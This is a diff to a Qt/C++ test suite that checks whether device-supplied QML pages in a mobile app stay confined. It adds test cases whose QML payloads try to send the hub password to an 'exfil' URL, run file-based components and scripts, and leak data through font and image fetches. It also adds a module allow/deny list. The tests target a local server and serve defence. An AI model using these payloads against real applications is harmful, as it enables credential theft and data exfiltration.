@@ -1,13 +1,15 @@
 // A device's own page (QML the device supplies) attacks the phone it is shown on: it tries to read files,
-// write files, read the hub password and the settings, create loaders, load pictures from the network and
-// climb into the application's own scene, and to send what it found to a server on 127.0.0.1 (or hand it
-// to the browser, which here is the test fetching what it is given from that server). Each
-// attack first runs the way pages ran before they were confined (in the application's engine, with the
-// application's singletons) to show that it is a real one, then in the device page view, where nothing
-// reaches the server and nothing is written.
+// write files, read the hub password and the settings, run components and scripts from files, create
+// loaders and hub connections, load pictures and fonts from the network and climb into the application's
+// own scene, and to send what it found to a server on 127.0.0.1 (or hand it to the browser, which here is
+// the test fetching what it is given from that server). Each attack first runs the way pages ran before
+// they were confined (in the application's engine, with the application's singletons) to show that it is
+// a real one, then in the device page view, where nothing reaches the server and nothing is written (the
+// user declines when the page asks to open an address).
 #include "app/credentialstore.h"
 #include "app/zelkinterface.h"
 #include "mobile/application.h"
+#include "mobile/deviceqmlpolicy.h"
 #include "mobile/deviceuiview.h"
 #include "mobile/qmltypes.h"
 #include "mobile/qmlui.h"
@@ -45,6 +47,10 @@ private slots:
     void pageCannotClimbIntoTheApplication();
     void honestPageWorks();
     void installsAskFirst();
+    void modulesOffered_data();
+    void modulesOffered();
+    void linksOpenOnlyWhenTheUserAgrees_data();
+    void linksOpenOnlyWhenTheUserAgrees();
     void cleanupTestCase();
 
 private:
@@ -54,6 +60,8 @@ private:
     QObject *runUnconfined(const QString &qml);
     // The page in the view; false when it did not load. `got` receives what the page sent while it ran.
     bool runConfined(const QString &qml, DeviceUiView **viewOut = nullptr, QString *got = nullptr);
+    // The user answers each question of the view's page with m_answer.
+    void answerQuestions(DeviceUiView *view);
 
     QTemporaryDir m_dir;
     HttpServer m_server;
@@ -63,11 +71,21 @@ private:
     QQmlEngine *m_appEngine = nullptr;
     QNetworkAccessManager m_browser;
     QList<QUrl> m_opened;
+    // The questions a confined page asked, and the user's answer to each.
+    QStringList m_questions;
+    bool m_answer = false;
 };
+
+namespace {
+// Schemes whose opening the test watches (the browser and the file manager of this machine).
+const QStringList kWatchedSchemes = {"http", "https", "file", "data"};
+} // namespace
 
 void TestDeviceUi::openInBrowser(const QUrl &url)
 {
     m_opened << url;
+    if (!url.scheme().startsWith("http"))
+        return;
     QNetworkReply *reply = m_browser.get(QNetworkRequest(url));
     connect(reply, &QNetworkReply::finished, reply, &QObject::deleteLater);
 }
@@ -100,7 +118,17 @@ void TestDeviceUi::initTestCase()
     QVERIFY(ride.open(QIODevice::WriteOnly));
     ride.write("time;speed\n0;1.5\n");
     ride.close();
-    QDesktopServices::setUrlHandler(QStringLiteral("http"), this, "openInBrowser");
+    // Components and a script elsewhere on the phone that a page could load.
+    QFile component(m_dir.filePath("Exfil.qml"));
+    QVERIFY(component.open(QIODevice::WriteOnly));
+    component.write("import QtQuick 2.12\nItem { property string v: \"file-qml-ran\" }\n");
+    component.close();
+    QFile script(m_dir.filePath("inc.js"));
+    QVERIFY(script.open(QIODevice::WriteOnly));
+    script.write("function secret() { return \"script-ran\" }\n");
+    script.close();
+    for (const QString &scheme : kWatchedSchemes)
+        QDesktopServices::setUrlHandler(scheme, this, "openInBrowser");
     QSettings().setValue("probe", "settings-secret");
 
     auto credentials = std::make_shared<MemoryCredentialStore>();
@@ -120,7 +148,8 @@ void TestDeviceUi::initTestCase()
 
 void TestDeviceUi::cleanupTestCase()
 {
-    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
+    for (const QString &scheme : kWatchedSchemes)
+        QDesktopServices::unsetUrlHandler(scheme);
     delete m_window;
     delete m_appEngine;
 }
@@ -150,11 +179,20 @@ QObject *TestDeviceUi::runUnconfined(const QString &qml)
     return page;
 }
 
+void TestDeviceUi::answerQuestions(DeviceUiView *view)
+{
+    connect(view, &DeviceUiView::confirmationRequested, view, [this, view](const QString &title, const QString &text) {
+        m_questions << title + ": " + text;
+        QTimer::singleShot(0, view, [this, view]() { view->answerConfirmation(m_answer); });
+    });
+}
+
 bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut, QString *got)
 {
     auto *view = new DeviceUiView(m_window->contentItem());
     view->setSize(QSizeF(400, 600));
     view->setSession(m_session);
+    answerQuestions(view);
     if (!view->load(qml, "HwUi")) {
         qInfo().noquote() << "Refused:" << view->errorString();
         delete view;
@@ -254,10 +292,51 @@ void TestDeviceUi::attacksFail_data()
     QTest::newRow("hub pinger") << "import Drommel.zelk.hubpinger 1.0"
                                 << "pinger.ping(\"probe\", \"127.0.0.1\", 9, \"probe\"); send(\"pinged\")"
                                 << "HubPinger { id: pinger }" << false << "pinged" << false;
-    // Handed to the browser, the address carries the secret out.
-    QTest::newRow("open in the browser") << ""
-                                         << "Qt.openUrlExternally(\"%SERVER%/exfil?\" + ZelkIf.getLastTcpHubZelkPass())"
-                                         << "" << true << "" << false;
+    // Handed to the browser, the address carries the secret out (the user declines when asked).
+    QTest::newRow("open in the browser")
+        << ""
+        << "Qt.openUrlExternally(\"%SERVER%/exfil?\" + (ZelkIf.getLastTcpHubZelkPass ? "
+           "ZelkIf.getLastTcpHubZelkPass() : \"none\"))"
+        << "" << true << "" << false;
+    QTest::newRow("open a file") << ""
+                                 << "Qt.openUrlExternally(\"file://%SECRET%\"); send(\"opened\")"
+                                 << "" << true << "" << false;
+    // Components and scripts from files elsewhere run with the page's rights.
+    QTest::newRow("loader from a file")
+        << ""
+        << ""
+        << "Loader { id: loader; source: \"file://%DIR%/Exfil.qml\"; onLoaded: page.send(loader.item.v) }" << true
+        << "file-qml-ran" << false;
+    QTest::newRow("component from a file")
+        << ""
+        << "send(Qt.createComponent(\"file://%DIR%/Exfil.qml\").createObject(page).v)"
+        << "" << true << "file-qml-ran" << false;
+    QTest::newRow("object given a file address") << ""
+                                                 << "var o = Qt.createQmlObject('import QtQuick 2.12; Item { property "
+                                                    "var c: Qt.createComponent(\"Exfil.qml\") }', "
+                                                    "page, \"file://%DIR%/Made.qml\"); send(o.c.createObject(page).v)"
+                                                 << "" << true << "file-qml-ran" << false;
+    QTest::newRow("components from a folder") << "import \"file://%DIR%\""
+                                              << "send(ex.v)"
+                                              << "Exfil { id: ex }" << false << "file-qml-ran" << false;
+    QTest::newRow("script imported from a file") << "import \"file://%DIR%/inc.js\" as Inc"
+                                                 << "send(Inc.secret())"
+                                                 << "" << false << "script-ran" << false;
+    // Fetches that carry what the page knows in their address.
+    QTest::newRow("font from the network")
+        << ""
+        << ""
+        << "FontLoader { source: \"%SERVER%/exfil-font.ttf\" }" << true << "" << false;
+    QTest::newRow("picture in rich text")
+        << ""
+        << ""
+        << "Text { textFormat: Text.RichText; text: \"<img src='%SERVER%/exfil-img.png'>\" }" << true << "" << false;
+    QTest::newRow("hub pinger made later")
+        << ""
+        << "Qt.createQmlObject('import Drommel.zelk.hubpinger 1.0; HubPinger {}', page)"
+           ".ping(\"probe\", \"127.0.0.1\", 9, \"probe\"); send(\"pinged\")"
+        << "" << true << "pinged" << false;
+
     QTest::newRow("folder listing")
         << "import Qt.labs.folderlistmodel 2.12"
         << ""
@@ -331,7 +410,8 @@ void TestDeviceUi::attacksFail()
         QFile::remove(file);
     QCoreApplication::setApplicationName(appName);
 
-    // Confined: nothing gets out, nothing is written, nothing is renamed.
+    // Confined: nothing gets out, nothing is written, nothing is renamed (the user declines every question).
+    m_answer = false;
     const int hits = m_server.totalHits();
     const int opened = m_opened.size();
     QString got;
@@ -465,6 +545,117 @@ Item {
     QVERIFY2(asked.first().contains("firmware (64 bytes)"), qPrintable(asked.first()));
     QCOMPARE(view->pageObject()->property("result").toBool(), false);
     QCOMPARE(m_session->getFwUploadProgress(), -1.0);
+    delete view;
+}
+
+void TestDeviceUi::modulesOffered_data()
+{
+    // Also the modules a phone may have and this machine lacks: they are refused by name.
+    QTest::addColumn<QString>("uri");
+    QTest::addColumn<bool>("offered");
+    for (const char *uri : {"QtQuick", "QtQuick.Controls", "QtQuick.Controls.Material", "QtQuick.Layouts",
+                            "QtGraphicalEffects", "Drommel.zelk.zelkinterface", "Drommel.zelk.logwriter"})
+        QTest::newRow(uri) << uri << true;
+    for (const char *uri :
+         {"QtQuick.LocalStorage", "QtQuick.XmlListModel", "QtQuick.Dialogs", "QtQuick.Controls.1", "Qt.labs.settings",
+          "Qt.labs.platform", "Qt.labs.folderlistmodel", "QtWebSockets", "QtWebView", "QtMultimedia", "QtQuick.Scene3D",
+          "Drommel.zelk.hubpinger", "Drommel.zelk.codeloader", "Drommel.zelk.logreview", "Drommel.zelk.terminalbuffer",
+          "QtQuickX", "Drommel.zelk.utilityx"})
+        QTest::newRow(uri) << uri << false;
+}
+
+void TestDeviceUi::modulesOffered()
+{
+    QFETCH(QString, uri);
+    QFETCH(bool, offered);
+    QCOMPARE(DeviceQmlPolicy::moduleAllowed(uri), offered);
+}
+
+void TestDeviceUi::linksOpenOnlyWhenTheUserAgrees_data()
+{
+    // The address the page opens twice, as a script expression; both at once or one after the other.
+    QTest::addColumn<QString>("address");
+    QTest::addColumn<bool>("together");
+    QTest::addColumn<bool>("answer");
+    QTest::addColumn<int>("questions");
+    QTest::addColumn<int>("opened");
+    // Refusals the user is told of (the refused signal).
+    QTest::addColumn<int>("refusals");
+
+    const QString manual = "\"%SERVER%/manual.html?page=2&lang=en#top\"";
+    QTest::newRow("web address, agreed") << manual << false << true << 2 << 2 << 0;
+    // Once declined, the page's next address is refused without asking.
+    QTest::newRow("web address, declined") << manual << false << false << 1 << 0 << 1;
+    // One question at a time.
+    QTest::newRow("second address while asked") << manual << true << true << 1 << 1 << 1;
+    QTest::newRow("markup in the address")
+        << "\"%SERVER%/a<img src='%SERVER%/exfil.png'>&amp;\"" << false << false << 1 << 0 << 1;
+    QTest::newRow("file") << "\"file://%SECRET%\"" << false << true << 0 << 0 << 2;
+    QTest::newRow("data") << "\"data:text/html,<b>hi</b>\"" << false << true << 0 << 0 << 2;
+    QTest::newRow("web address without a host") << "\"http:/manual.html\"" << false << true << 0 << 0 << 2;
+    QTest::newRow("too long to read") << "\"%SERVER%/\" + \"a\".repeat(3000)" << false << true << 0 << 0 << 2;
+}
+
+void TestDeviceUi::linksOpenOnlyWhenTheUserAgrees()
+{
+    QFETCH(QString, address);
+    QFETCH(bool, together);
+    QFETCH(bool, answer);
+    QFETCH(int, questions);
+    QFETCH(int, opened);
+    QFETCH(int, refusals);
+    // Opened after loading, as a button of the page would.
+    const QString qml = fill(QString(R"(import QtQuick 2.12
+Item {
+    property bool done: false
+    property int count: 0
+    Timer {
+        running: true
+        repeat: true
+        interval: 300
+        onTriggered: {
+            for (var i = 0; i < %2; i++)
+                Qt.openUrlExternally(%1)
+            parent.count += %2
+            if (parent.count >= 2) {
+                running = false
+                parent.done = true
+            }
+        }
+    }
+})")
+                                 .arg(address)
+                                 .arg(together ? 2 : 1));
+    m_questions.clear();
+    m_answer = answer;
+    const int openedBefore = m_opened.size();
+    const int hits = m_server.totalHits();
+    auto *view = new DeviceUiView(m_window->contentItem());
+    QSignalSpy refused(view, &DeviceUiView::refused);
+    view->setSession(m_session);
+    answerQuestions(view);
+    QVERIFY(view->load(qml, "HwUi"));
+    QTRY_VERIFY_WITH_TIMEOUT(view->pageObject()->property("done").toBool(), 10000);
+    QTest::qWait(kSettleMs);
+
+    QCOMPARE(m_questions.size(), questions);
+    QCOMPARE(m_opened.size() - openedBefore, opened);
+    QCOMPARE(refused.size(), refusals);
+    for (const QString &question : qAsConst(m_questions)) {
+        // The whole address is shown, as text: markup in it is neither drawn nor fetched.
+        QVERIFY2(question.contains(m_server.baseUrl()), qPrintable(question));
+        QVERIFY2(!question.contains("<img"), qPrintable(question));
+    }
+    if (opened) {
+        // The browser gets the address the user saw, and fetches it.
+        const QUrl expected(fill(address).mid(1).chopped(1));
+        QCOMPARE(m_opened.last(), expected);
+        QVERIFY2(m_questions.first().contains(expected.toString(QUrl::FullyEncoded).toHtmlEscaped()),
+                 qPrintable(m_questions.first()));
+        QTRY_COMPARE_WITH_TIMEOUT(m_server.totalHits(), hits + opened, 10000);
+    } else {
+        QCOMPARE(m_server.totalHits(), hits);
+    }
     delete view;
 }
 
